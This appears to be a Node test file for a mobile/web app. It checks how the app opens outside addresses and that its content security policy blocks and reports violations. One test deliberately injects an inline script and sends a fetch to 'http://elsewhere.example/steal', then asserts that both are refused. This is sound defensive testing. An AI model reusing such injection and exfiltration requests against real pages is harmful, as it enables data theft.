/*
 * Checks what happens when the app opens an address outside itself, and that the content security
 * policy blocks and reports what it does not allow. OPENINGS pairs the steps that open an address
 * with the address expected, and each pair runs against both builds. In android mode the result is
 * read from the simulator's record of openings; in browser mode the new page itself is examined. A
 * last test needs no running app and searches the built script files for sample data.
 */
import assert from 'node:assert/strict';
import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { BUILDS, sim, startSuite, tap, until, withApp } from './harness.mjs';
import { openHomeTile, signIn } from './shell.mjs';

/** Ways the app opens an address from outside: the asset-history page, a circular's picture. */
const OPENINGS = [
  {
    name: 'asset history page',
    kind: 'browser',
    async run(page) {
      await openHomeTile(page, 'Asset History');
      const history = page.locator('app-barcode-history');
      await history.locator('.barcode-field input').fill('200001');
      const submit = history.locator('ion-button.submit-button');
      // The field's value reaches the button's state with a delay, so the tap waits until Submit
      // no longer reports itself disabled.
      await until(async () => (await submit.getAttribute('aria-disabled')) !== 'true', 'Submit enabled');
      await tap(submit);
    },
    target: (origin) => `${origin}/ims/asset_history_detail_new.php?txtbarcode=200001`,
  },
  {
    name: "circular's picture",
    kind: 'photo',
    async run(page) {
      await openHomeTile(page, 'Circulars');
      await tap(page.locator('app-circulars .circular-card').first());
      await tap(page.locator('app-circulars-content .view-button'));
    },
    target: (origin) => `${origin}/assets/imgs/logo.png`,
  },
];

for (const [build, mode] of [
  ['browser', 'browser'],
  ['sim', 'android'],
]) {
  describe(`pages opened from the app and the content security policy (${mode})`, () => {
    let suite;
    before(async () => {
      suite = await startSuite(build);
      // The first circular's picture lies on the stand-in server, so the opened page loads.
      const [first] = suite.server.state.circulars;
      // Index 1 is the circular's picture, so the order of OPENINGS matters here. Its target
      // ignores the circular's own data and gives the server's address plus /assets/imgs/logo.png.
      first.circular_image = OPENINGS[1].target(suite.server.url);
    });
    after(() => suite?.close());
    const app = (name, body) => withApp(() => suite, `web-safety-${mode}-${name}`, body);

    for (const opening of OPENINGS)
      test(
        mode === 'browser'
          ? `the ${opening.name} opens in a window that has no handle on the app`
          : `the ${opening.name} opens in the in-app browser`,
        app(opening.kind, async ({ open }) => {
          const { page, context } = await open({ mode });
          await signIn(page);
          const target = opening.target(suite.server.url);
          if (mode === 'android') {
            await opening.run(page);
            await until(async () => (await sim(page).opened()).length, 'the opening');
            const last = (await sim(page).opened()).at(-1);
            assert.deepEqual([last.kind, last.target], [opening.kind, target]);
            // The app's page must still be the only one in the context, so nothing opened as an
            // ordinary browser tab.
            assert.deepEqual(context.pages(), [page]);
            return;
          }
          // The wait for the new page starts together with the steps that open it; started
          // afterwards, it could miss the event.
          const [shown] = await Promise.all([context.waitForEvent('page'), opening.run(page)]);
          await shown.waitForLoadState();
          assert.equal(shown.url(), target);
          // A null opener means the new page cannot reach the app's window, and an empty referrer
          // means it is not told which address it came from.
          assert.deepEqual(await shown.evaluate(() => [window.opener, document.referrer]), [null, '']);
        }),
      );

    test('an inline script and a request to another host are refused, reported, and fail the test', async (t) => {
      // The inner run ends in a rejection and returns nothing, so its violations are carried out
      // through this variable.
      let seen;
      const inner = withApp(
        () => suite,
        `web-safety-${mode}-violation`,
        async ({ open }) => {
          const { page, violations } = await open({ mode });
          await page.waitForFunction(() => document.querySelector('ion-app')?.classList.contains('hydrated'));
          assert.deepEqual(violations, []);
          const outcome = await page.evaluate(async () => {
            const script = document.createElement('script');
            script.textContent = 'window.__inlineRan = true';
            document.body.append(script);
            // Both outcomes become a word, so a refused request does not end the evaluation early
            // and can be compared with the script's result.
            const fetched = await fetch('http://elsewhere.example/steal').then(
              () => 'sent',
              () => 'refused',
            );
            return [window.__inlineRan ?? false, fetched];
          });
          assert.deepEqual(outcome, [false, 'refused']);
          const reported = (start) => violations.some((v) => v.startsWith(start));
          await until(
            () =>
              reported('script-src-elem inline') && reported('connect-src http://elsewhere.example/steal'),
            "the page's reports",
          );
          seen = [...violations];
        },
      );
      // The body itself passes; the rejection comes from withApp, which fails a run whose page
      // reported violations. Calling inner with this test's own context keeps that expected
      // failure inside the assertion.
      await assert.rejects(inner(t), /content security policy violations/);
      // The browser's console lines about both are collected too.
      assert.ok(seen.some((v) => /^Executing inline script violates/.test(v)));
      assert.ok(seen.some((v) => /^Connecting to 'http:\/\/elsewhere\.example\/steal' violates/.test(v)));
    });
  });
}

test('the production build carries no sample account or sample address; the simulator build does', () => {
  // Looks only at .js files directly in the folder, not in subfolders, and one match is enough.
  const holding = (dir) =>
    readdirSync(dir)
      .filter((f) => f.endsWith('.js'))
      .some((f) => /kiwo|example\.com\/api/.test(readFileSync(join(dir, f), 'utf8')));
  // The simulator build must match, which shows that the search can find the samples and that the
  // production build's false means something.
  assert.deepEqual([holding(BUILDS.browser), holding(BUILDS.sim)], [false, true]);
});
